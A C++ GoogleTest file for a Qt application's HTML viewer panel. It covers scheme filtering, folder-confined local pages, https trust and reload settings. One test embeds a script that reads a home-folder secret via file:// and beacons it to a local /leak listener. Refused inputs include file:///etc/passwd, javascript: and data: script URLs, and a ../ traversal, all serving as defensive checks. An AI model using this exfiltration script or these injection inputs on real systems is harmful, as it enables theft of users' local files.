// The HTML panel against a real web server (python3 -m http.server on 127.0.0.1, plain or over TLS): addresses
// with and without a scheme, https pages verified against the program's trust, folder pages (listed off the
// UI thread) that reach nothing but their folder, the reload timer and edit mode.
#include "client/viewer/panels/viewer_panel_html.h"

#include "ui_viewer_panel_html.h"

#include "client/viewer/panels/html_panel_network.h"
#include "client/widgets/controls/custom_timer.h"
#include "common/base/ini/ini_file.h"
#include "tests/common/recording_log_sink.h"
#include "tests/common/scoped_env.h"
#include "tests/common/test_support.h"
#include "tests/peers/http_peers.h"
#include "tests/viewer/layouts_test_support.h"

#include <QDir>
#include <QFile>
#include <QLabel>
#include <QProcess>
#include <QRegularExpression>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTcpSocket>
#include <QThread>
#include <QWebFrame>
#include <QWebPage>
#include <QWebSettings>
#include <QWebView>

#include <gtest/gtest.h>

#include <memory>
#include <ostream>
#include <string>
#include <vector>

using namespace layouts_test;

namespace {

constexpr const char* kPatternPage =
    "<html><head><title>pattern</title></head><body style=\"margin:0;background:#12ab34\"></body></html>";

// Python's http.server serving a folder of the test's own on 127.0.0.1, on a port the system picks; over TLS
// with the certificate and key when they are given.
class LocalWebServer {
public:
    explicit LocalWebServer(const std::string& folder, const std::string& certificate = std::string(),
                            const std::string& key = std::string())
    {
        process_.setProcessChannelMode(QProcess::MergedChannels);
        if (certificate.empty()) {
            process_.start(QStringLiteral("/usr/bin/python3"),
                           {QStringLiteral("-u"), QStringLiteral("-m"), QStringLiteral("http.server"),
                            QStringLiteral("0"), QStringLiteral("--bind"), QStringLiteral("127.0.0.1"),
                            QStringLiteral("--directory"), QString::fromStdString(folder)});
        } else {
            const char* script =
                "import functools, http.server, ssl, sys\n"
                "handler = functools.partial(http.server.SimpleHTTPRequestHandler, directory=sys.argv[1])\n"
                "server = http.server.HTTPServer(('127.0.0.1', 0), handler)\n"
                "context = ssl.SSLContext(ssl.PROTOCOL_TLS_SERVER)\n"
                "context.load_cert_chain(sys.argv[2], sys.argv[3])\n"
                "server.socket = context.wrap_socket(server.socket, server_side=True)\n"
                "print('Serving on port %d' % server.server_port, flush=True)\n"
                "server.serve_forever()\n";
            process_.start(QStringLiteral("/usr/bin/python3"),
                           {QStringLiteral("-u"), QStringLiteral("-c"), QString::fromLatin1(script),
                            QString::fromStdString(folder), QString::fromStdString(certificate),
                            QString::fromStdString(key)});
        }
        const QRegularExpression portPattern(QStringLiteral("port (\\d+)"));
        QString output;
        while (port_ == 0 && process_.waitForReadyRead(20000)) {
            output += QString::fromUtf8(process_.readAll());
            const QRegularExpressionMatch match = portPattern.match(output);
            if (match.hasMatch()) {
                port_ = match.captured(1).toInt();
            }
        }
    }
    ~LocalWebServer()
    {
        process_.kill();
        process_.waitForFinished(20000);
    }
    int port() const { return port_; }

private:
    QProcess process_;
    int port_ = 0;
};

class HtmlPanelTest : public ::testing::Test, public WithApp {
protected:
    void SetUp() override
    {
        panel.resize(400, 300);
        panel.show();
    }
    QString requested() const { return panel.webView()->page()->mainFrame()->requestedUrl().toString(); }

    ScratchFolder folder;
    TfoViewerPanelHTML panel;
};

TEST_F(HtmlPanelTest, AnAddressWithoutSchemeIsLoadedOverHttp)
{
    folder.write("pattern.html", kPatternPage);
    LocalWebServer server(folder.path());
    ASSERT_GT(server.port(), 0) << "python3 -m http.server did not start";
    EXPECT_FALSE(panel.webView()->settings()->testAttribute(QWebSettings::PluginsEnabled));
    QSignalSpy loaded(panel.webView(), &QWebView::loadFinished);
    panel.setUrl("127.0.0.1:" + std::to_string(server.port()) + "/pattern.html");
    EXPECT_EQ(requested(), QStringLiteral("http://127.0.0.1:%1/pattern.html").arg(server.port()));
    ASSERT_TRUE(loaded.wait(20000));
    EXPECT_TRUE(loaded.takeFirst().at(0).toBool());
    EXPECT_EQ(panel.webView()->title(), QStringLiteral("pattern"));
    EXPECT_TRUE(panel.webView()->isVisible());
    EXPECT_FALSE(panel.form()->noWebPage->isVisible());
    const QImage picture = panel.grab().toImage();
    saveScreenshot(picture, "html_panel_pattern");
    EXPECT_EQ(pixelAt(picture, 200, 150), QColor(0x12, 0xab, 0x34));
}

struct AddressCase {
    const char* address;
    const char* loaded;  // "" when refused
};

void PrintTo(const AddressCase& c, std::ostream* out)
{
    *out << "\"" << c.address << "\"";
}

class HtmlPanelAddressTest : public HtmlPanelTest, public ::testing::WithParamInterface<AddressCase> {};

// Only http and https by the address's own scheme: "http://" somewhere else in the text counts for nothing.
TEST_P(HtmlPanelAddressTest, OnlyHttpAndHttpsAddressesAreLoaded)
{
    const AddressCase& c = GetParam();
    vexor::test::ScopedLogCapture log;
    panel.setUrl(c.address);
    const std::string expected = c.loaded;
    if (expected.empty()) {
        EXPECT_TRUE(htmlPanelWebAddress(c.address).isEmpty());
        EXPECT_TRUE(requested().isEmpty() || requested() == QLatin1String("about:blank")) << "nothing is loaded";
        EXPECT_FALSE(panel.webView()->isVisible());
        EXPECT_TRUE(panel.form()->noWebPage->isVisible());
        EXPECT_TRUE(log->contains("warning", "is not an http or https address; not loaded"));
    } else {
        EXPECT_EQ(requested(), QUrl(QString::fromStdString(expected)).toString());
        EXPECT_TRUE(panel.webView()->isVisible());
        EXPECT_FALSE(log->contains("not an http or https address"));
    }
    panel.webView()->stop();
}

INSTANTIATE_TEST_SUITE_P(Addresses, HtmlPanelAddressTest,
                         ::testing::Values(AddressCase{"https://127.0.0.1:1/a", "https://127.0.0.1:1/a"},
                                           AddressCase{"http://127.0.0.1:1/b", "http://127.0.0.1:1/b"},
                                           AddressCase{"127.0.0.1:1/c", "http://127.0.0.1:1/c"},
                                           AddressCase{"intranet.example:8080", "http://intranet.example:8080/"},
                                           AddressCase{"intranet.example/Stra\xc3\x9f"
                                                       "e",
                                                       "http://intranet.example/Stra%C3%9Fe"},
                                           AddressCase{"HTTP://127.0.0.1:1/d", "http://127.0.0.1:1/d"},
                                           AddressCase{"  https://127.0.0.1:1/e  ", "https://127.0.0.1:1/e"},
                                           AddressCase{"file:///etc/passwd?x=http://", ""},
                                           AddressCase{"file:///tmp/x?http://y", ""},
                                           AddressCase{"FILE:/etc/passwd", ""}, AddressCase{" file:///etc/passwd", ""},
                                           AddressCase{"javascript:alert(1)//http://", ""},
                                           AddressCase{"data:text/html,<script>alert(1)</script>https://", ""},
                                           AddressCase{"qrc:/index.html", ""}, AddressCase{"ftp://127.0.0.1/x", ""},
                                           AddressCase{"about:blank", ""}, AddressCase{"http://", ""},
                                           AddressCase{"https:///etc/passwd", ""}, AddressCase{"   ", ""}));

// The review's address names a real local file with a title of its own: it is never shown.
TEST_F(HtmlPanelTest, ALocalFileBehindAnHttpTextIsNotShown)
{
    folder.write("secret.html", "<html><head><title>secret</title></head><body></body></html>");
    const std::string address = "file://" + folder.path() + "secret.html?x=http://";
    vexor::test::ScopedLogCapture log;
    panel.setUrl(address);
    EXPECT_TRUE(requested().isEmpty() || requested() == QLatin1String("about:blank")) << "nothing starts loading";
    EXPECT_NE(panel.webView()->title(), QStringLiteral("secret"));
    EXPECT_TRUE(panel.form()->noWebPage->isVisible());
    EXPECT_TRUE(log->contains("warning", "secret.html?x=http://' is not an http or https address; not loaded"));
}

// The folder is listed on a worker thread: setFolder returns at once, and the shown panel loads the first
// page when the list comes.
TEST_F(HtmlPanelTest, TheFirstHtmlFileOfTheFolderIsShown)
{
    QDir(QString::fromStdString(folder.path())).mkpath(QStringLiteral("sub dir"));
    folder.write("sub dir/first page.html", kPatternPage);
    folder.write("upper.HTML", "<html></html>");
    folder.write("short.htm", "<html></html>");
    folder.write("notes.txt", "x");
    QSignalSpy listed(&panel, &TfoViewerPanelHTML::pagesListed);
    QSignalSpy loaded(panel.webView(), &QWebView::loadFinished);
    panel.setFolder(folder.path());
    EXPECT_TRUE(panel.pages().empty()) << "listed off the UI thread";
    ASSERT_TRUE(listed.wait(20000));
    ASSERT_EQ(panel.pages().size(), 1u);
    EXPECT_EQ(panel.pages()[0], folder.path() + "sub dir/first page.html");
    EXPECT_EQ(requested(), QUrl::fromLocalFile(QString::fromStdString(panel.pages()[0])).toString());
    ASSERT_TRUE(loaded.wait(20000));
    EXPECT_EQ(panel.webView()->title(), QStringLiteral("pattern"));

    // A folder with no page keeps the page shown before; the placeholder text counts as no folder.
    ScratchFolder empty;
    empty.write("only.HTML", "<html></html>");
    panel.setFolder(empty.path());
    ASSERT_TRUE(listed.wait(20000));
    EXPECT_TRUE(panel.pages().empty());
    panel.refresh();
    EXPECT_TRUE(panel.webView()->isVisible());
    EXPECT_EQ(panel.webView()->title(), QStringLiteral("pattern"));
    panel.setFolder("HTML Folder");
    EXPECT_EQ(panel.folder(), "");
    panel.refresh();
    EXPECT_FALSE(panel.webView()->isVisible());
    EXPECT_TRUE(panel.form()->noWebPage->isVisible());
    EXPECT_EQ(panel.form()->noWebPage->text(), QStringLiteral("No Webpage available"));
}

// A folder set while another is still being walked replaces it: only the newest folder's list is taken, and
// a walk stops at its limits (here the pages kept).
TEST_F(HtmlPanelTest, TheNewestFolderWinsAndAWalkKeepsToItsLimits)
{
    QDir(QString::fromStdString(folder.path())).mkpath(QStringLiteral("many"));
    for (size_t n = 0; n < TfoViewerPanelHTML::kMostPages + 5; ++n) {
        folder.write("many/page-" + std::to_string(n) + ".html", "<html></html>");
    }
    ScratchFolder other;
    other.write("other.html", kPatternPage);
    QSignalSpy listed(&panel, &TfoViewerPanelHTML::pagesListed);
    panel.setFolder(folder.path() + "many");
    panel.setFolder(other.path());
    ASSERT_TRUE(listed.wait(20000));
    // The first list to come is the newest folder's: the other one's is never taken.
    ASSERT_EQ(panel.pages(), std::vector<std::string>{other.path() + "other.html"});

    panel.setFolder(folder.path() + "many");
    ASSERT_TRUE(listed.wait(20000));
    EXPECT_EQ(panel.pages().size(), TfoViewerPanelHTML::kMostPages);
}

// A local page may use the files of its folder, but it reads no other local file and reaches nothing remote:
// the page reads a file of the home folder with a script and sends what it read to a listener on 127.0.0.1,
// which gets nothing, while the picture of its own folder loads.
TEST_F(HtmlPanelTest, ALocalPageNeitherReadsTheOperatorsFilesNorSendsThemOut)
{
    ScratchFolder home;
    home.write("secret.txt", "top-secret-4711");
    vexor::test::ScopedEnv homeVariable("HOME", home.path().c_str());
    QTcpServer listener;
    ASSERT_TRUE(listener.listen(QHostAddress::LocalHost, 0));
    std::vector<std::string> heard;
    QObject::connect(&listener, &QTcpServer::newConnection, [&] {
        while (QTcpSocket* socket = listener.nextPendingConnection()) {
            heard.emplace_back("connection");
            QObject::connect(socket, &QTcpSocket::readyRead, [socket, &heard] {
                heard.push_back(socket->readAll().toStdString());
                socket->write("HTTP/1.0 204 No Content\r\nContent-Length: 0\r\n\r\n");
                socket->disconnectFromHost();
            });
        }
    });
    const std::string port = std::to_string(listener.serverPort());
    // The folder's own picture (a GIF of one pixel), then the secret, then the beacon; each step leaves its
    // result in the title, the beacon's end ("sent") last.
    folder.write("dot.gif", std::string("GIF89a\x01\x00\x01\x00\x80\x00\x00\xff\xff\xff\x00\x00\x00!\xf9\x04"
                                        "\x01\x00\x00\x00\x00,\x00\x00\x00\x00\x01\x00\x01\x00\x00\x02\x02D\x01\x00;",
                                        42));
    folder.write("page.html", "<html><head><title>start</title></head><body><script>\n"
                              "var result = [];\n"
                              "var own = new Image();\n"
                              "own.onload = function() { result.push('own:loaded'); next(); };\n"
                              "own.onerror = function() { result.push('own:refused'); next(); };\n"
                              "own.src = 'dot.gif';\n"
                              "function next() {\n"
                              "  var data = 'nothing';\n"
                              "  try {\n"
                              "    var read = new XMLHttpRequest();\n"
                              "    read.open('GET', 'file://" +
                                  home.path() +
                                  "secret.txt', false);\n"
                                  "    read.send();\n"
                                  "    data = read.responseText;\n"
                                  "  } catch (e) { data = 'unread'; }\n"
                                  "  result.push('read:' + (data.indexOf('top-secret') >= 0 ? 'secret' : 'none'));\n"
                                  "  var out = new Image();\n"
                                  "  out.onload = out.onerror = function() { result.push('sent'); document.title = "
                                  "result.join(' '); };\n"
                                  "  out.src = 'http://127.0.0.1:" +
                                  port +
                                  "/leak?data=' + encodeURIComponent(data);\n"
                                  "}\n"
                                  "</script></body></html>");
    QSignalSpy listed(&panel, &TfoViewerPanelHTML::pagesListed);
    QSignalSpy titled(panel.webView(), &QWebView::titleChanged);
    vexor::test::ScopedLogCapture log;
    panel.setFolder(folder.path());
    ASSERT_TRUE(listed.wait(20000));
    while (!panel.webView()->title().endsWith(QLatin1String("sent"))) {
        ASSERT_TRUE(titled.wait(20000)) << panel.webView()->title().toStdString();
    }
    const std::string title = panel.webView()->title().toStdString();
    EXPECT_NE(title.find("own:loaded"), std::string::npos) << title;
    EXPECT_NE(title.find("read:none"), std::string::npos) << title;
    // Whatever the listener would have had is in the event queue by now: the page's request ended.
    QCoreApplication::processEvents();
    EXPECT_FALSE(listener.hasPendingConnections());
    EXPECT_TRUE(heard.empty()) << heard.front();
    EXPECT_TRUE(log->contains("warning", "which a local page may not load; refused"));
    EXPECT_FALSE(panel.webView()->settings()->testAttribute(QWebSettings::LocalContentCanAccessFileUrls));
    EXPECT_FALSE(panel.webView()->settings()->testAttribute(QWebSettings::LocalContentCanAccessRemoteUrls));
}

struct HtmlNetworkCase {
    bool local;
    const char* url;  // "<folder>" stands for the folder's path
    bool allowed;
};

void PrintTo(const HtmlNetworkCase& c, std::ostream* out)
{
    *out << (c.local ? "local page: " : "web page: ") << c.url;
}

class HtmlPanelNetworkTest : public ::testing::TestWithParam<HtmlNetworkCase>, public WithApp {};

// What a page may ask for: a web page the web and data, a local page its folder's files and data.
TEST_P(HtmlPanelNetworkTest, APageAsksOnlyForWhatItsKindMayLoad)
{
    const HtmlNetworkCase& c = GetParam();
    ScratchFolder folder;
    QDir(QString::fromStdString(folder.path())).mkpath(QStringLiteral("pages/inner"));
    folder.write("pages/inner/picture.png", "x");
    folder.write("pages/page.html", "<html></html>");
    folder.write("outside.txt", "x");
    HtmlPanelNetwork network(nullptr);
    if (c.local) {
        network.allowFolder("Lobby", QString::fromStdString(folder.path() + "pages"));
    } else {
        network.allowWeb("Lobby");
    }
    QString url = QString::fromUtf8(c.url);
    url.replace(QStringLiteral("<folder>"), QString::fromStdString(folder.path()));
    EXPECT_EQ(network.allows(QUrl(url)), c.allowed) << url.toStdString();
}

INSTANTIATE_TEST_SUITE_P(Requests, HtmlPanelNetworkTest,
                         ::testing::Values(HtmlNetworkCase{false, "https://127.0.0.1/a", true},
                                           HtmlNetworkCase{false, "http://x/b", true},
                                           HtmlNetworkCase{false, "data:text/plain,x", true},
                                           HtmlNetworkCase{false, "file:///etc/passwd", false},
                                           HtmlNetworkCase{false, "file://<folder>pages/page.html", false},
                                           HtmlNetworkCase{false, "qrc:/images/x.png", false},
                                           HtmlNetworkCase{false, "ftp://x/", false},
                                           HtmlNetworkCase{true, "file://<folder>pages/page.html", true},
                                           HtmlNetworkCase{true, "file://<folder>pages/inner/picture.png", true},
                                           HtmlNetworkCase{true, "data:image/png;base64,AA==", true},
                                           HtmlNetworkCase{true, "file://<folder>outside.txt", false},
                                           HtmlNetworkCase{true, "file://<folder>pages/../outside.txt", false},
                                           HtmlNetworkCase{true, "file://<folder>pages", false},
                                           HtmlNetworkCase{true, "file://<folder>pages/missing.html", false},
                                           HtmlNetworkCase{true, "file:///etc/passwd", false},
                                           HtmlNetworkCase{true, "http://127.0.0.1:1/leak", false},
                                           HtmlNetworkCase{true, "https://127.0.0.1:1/leak", false},
                                           HtmlNetworkCase{true, "file://otherhost<folder>pages/page.html", false}));

// A page that links to a file out of its folder does not take the folder's rights along.
TEST_F(HtmlPanelTest, AFolderPageThatIsALinkOutOfTheFolderIsNotLoaded)
{
    ScratchFolder outside;
    outside.write("elsewhere.html", kPatternPage);
    ASSERT_TRUE(QFile::link(QString::fromStdString(outside.path() + "elsewhere.html"),
                            QString::fromStdString(folder.path() + "linked.html")));
    QSignalSpy listed(&panel, &TfoViewerPanelHTML::pagesListed);
    vexor::test::ScopedLogCapture log;
    panel.setFolder(folder.path());
    ASSERT_TRUE(listed.wait(20000));
    ASSERT_EQ(panel.pages().size(), 1u);
    EXPECT_TRUE(requested().isEmpty() || requested() == QLatin1String("about:blank"));
    EXPECT_NE(panel.webView()->title(), QStringLiteral("pattern"));
    EXPECT_TRUE(log->contains("warning", "does not lie in the folder"));
}

// An https page is verified against the program's trust, which holds the authority of SSL_CERT_FILE.
TEST_F(HtmlPanelTest, AnHttpsPageOfTheTrustedAuthorityIsShown)
{
    VEXOR_REQUIRE_PROGRAM(openssl, "openssl");
    ScratchFolder certificates;
    ASSERT_TRUE(vexor::test::makeTestCertificates(certificates.path(), "IP:127.0.0.1,DNS:localhost"));
    folder.write("pattern.html", kPatternPage);
    LocalWebServer server(folder.path(), certificates.path() + "server.pem", certificates.path() + "server.key");
    ASSERT_GT(server.port(), 0) << "the https server did not start";
    const std::string address = "https://127.0.0.1:" + std::to_string(server.port()) + "/pattern.html";
    {
        vexor::test::ScopedEnv trust("SSL_CERT_FILE", (certificates.path() + "ca.pem").c_str());
        QSignalSpy loaded(panel.webView(), &QWebView::loadFinished);
        panel.setUrl(address);
        ASSERT_TRUE(loaded.wait(20000));
        EXPECT_TRUE(loaded.takeFirst().at(0).toBool());
        EXPECT_EQ(panel.webView()->title().toStdString(), "pattern");
        const QImage picture = panel.grab().toImage();
        saveScreenshot(picture, "html_panel_https");
        EXPECT_EQ(pixelAt(picture, 200, 150), QColor(0x12, 0xab, 0x34));
    }
    // Without that authority the page is not shown (asked for by another address: the one shown above is in
    // the web engine's memory and would come from there).
    TfoViewerPanelHTML untrusted;
    untrusted.resize(400, 300);
    untrusted.show();
    QSignalSpy failed(untrusted.webView(), &QWebView::loadFinished);
    untrusted.setUrl(address + "?untrusted");
    ASSERT_TRUE(failed.wait(20000));
    EXPECT_FALSE(failed.takeFirst().at(0).toBool());
    EXPECT_NE(untrusted.webView()->title().toStdString(), "pattern");
}

TEST_F(HtmlPanelTest, ReloadRunsOutsideEditModeOnly)
{
    panel.reloadActive = true;
    panel.setReloadInterval(5);
    panel.setEditMode(false);
    EXPECT_TRUE(panel.reloadTimer()->isActive());
    EXPECT_EQ(panel.reloadTimer()->interval(), 5000);
    EXPECT_TRUE(
        panel.form()->paBorderPanel->styleSheet().startsWith(QStringLiteral("#paBorderPanel{ background: #333333;")));
    panel.setUrl("127.0.0.1:1/x");
    panel.setEditMode(true);
    EXPECT_FALSE(panel.reloadTimer()->isActive());
    EXPECT_FALSE(panel.webView()->isVisible());
    EXPECT_FALSE(panel.form()->noWebPage->isVisible());
    EXPECT_EQ(panel.form()->paBorderPanel->styleSheet(), QStringLiteral("#paBorderPanel{ }"));
    // Showing in edit mode loads nothing.
    panel.hide();
    panel.show();
    EXPECT_FALSE(panel.webView()->isVisible());
    panel.reloadActive = false;
    panel.setEditMode(false);
    EXPECT_FALSE(panel.reloadTimer()->isActive());
    // An interval beyond what milliseconds hold is the longest one, never a short wrapped one.
    panel.setReloadInterval(3000000);
    EXPECT_EQ(panel.reloadTimer()->interval(), 2147483647);
}

TEST_F(HtmlPanelTest, KeysRoundTripWithTheirDefaults)
{
    kova::TIniFile empty(nullptr, false);
    TfoViewerPanelHTML fresh;
    fresh.loadFromIni(empty, "L", 1);
    EXPECT_EQ(fresh.reloadInterval(), 30);
    EXPECT_EQ(fresh.reloadTimer()->interval(), 30000);
    EXPECT_FALSE(fresh.reloadActive);

    panel.setEditMode(true);
    panel.setFolder(folder.path());
    panel.setUrl("intranet.example/Straße");
    panel.reloadActive = true;
    panel.setReloadInterval(12);
    kova::TIniFile ini(nullptr, false);
    panel.saveToIni(ini, "L", 3);
    EXPECT_EQ(ini.readString("L", "Panel.3.ReloadActive", ""), "1");
    EXPECT_EQ(ini.readString("L", "Panel.3.ReloadTimeout", ""), "12");
    fresh.loadFromIni(ini, "L", 3);
    EXPECT_EQ(fresh.url(), "intranet.example/Straße");
    EXPECT_EQ(fresh.folder(), folder.path());
    EXPECT_TRUE(fresh.reloadActive);
    EXPECT_EQ(fresh.reloadTimer()->interval(), 12000);
    EXPECT_EQ(fresh.getPanelType(), 10);
}

}  // namespace
